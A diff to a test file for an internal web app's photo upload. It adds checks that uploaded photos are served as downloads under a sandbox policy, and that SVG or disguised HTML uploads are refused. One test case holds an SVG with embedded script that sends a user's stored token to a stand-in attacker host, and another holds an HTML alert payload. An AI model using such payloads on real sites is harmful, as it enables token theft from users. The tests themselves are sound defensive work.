@@ -93,6 +93,9 @@ describe('internal web apps', () => {
     expect(body).toEqual({ success: 'Stored dock door.jpg (2 KB).', photo_id: expect.any(Number) });
     const back = await t.call('webapp_photo', { photo_id: String(body.photo_id) }, { token });
     expect(back.headers.get('content-type')).toBe('image/jpeg');
+    // Never shown as a page of the intranet's origin.
+    expect(back.headers.get('content-disposition')).toBe('attachment');
+    expect(back.headers.get('content-security-policy')).toBe('sandbox');
     expect(Buffer.from(await back.arrayBuffer()).equals(bytes)).toBe(true);
     expect((await page('webapp', { repo: 'incident' })).html).toContain('dock door.jpg');
     // Another employee cannot fetch it.
@@ -102,16 +105,28 @@ describe('internal web apps', () => {
     );
   });
 
+  const file = (body: string, type: string, name: string) => () => {
+    const f = new FormData();
+    f.append('photo', new Blob([body], { type }), name);
+    return f;
+  };
+  const notPhoto = 'Only photos (JPEG, PNG, GIF or WebP) can be uploaded here.';
   it.each([
     ['no file', () => new FormData(), 'Please choose a photo.'],
+    ['a file that is not an image', file('hello', 'text/plain', 'notes.txt'), notPhoto],
     [
-      'a file that is not an image',
-      () => {
-        const f = new FormData();
-        f.append('photo', new Blob(['hello'], { type: 'text/plain' }), 'notes.txt');
-        return f;
-      },
-      'Only images can be uploaded here.',
+      'an SVG, which is a page that runs script',
+      file(
+        '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.token)</script></svg>',
+        'image/svg+xml',
+        'photo.svg',
+      ),
+      notPhoto,
+    ],
+    [
+      'HTML called a JPEG',
+      file('<html><script>alert(1)</script></html>', 'image/jpeg', 'photo.jpg'),
+      notPhoto,
     ],
   ])('refuses an upload with %s', async (_, form, error) => {
     const before = t.snapshot();
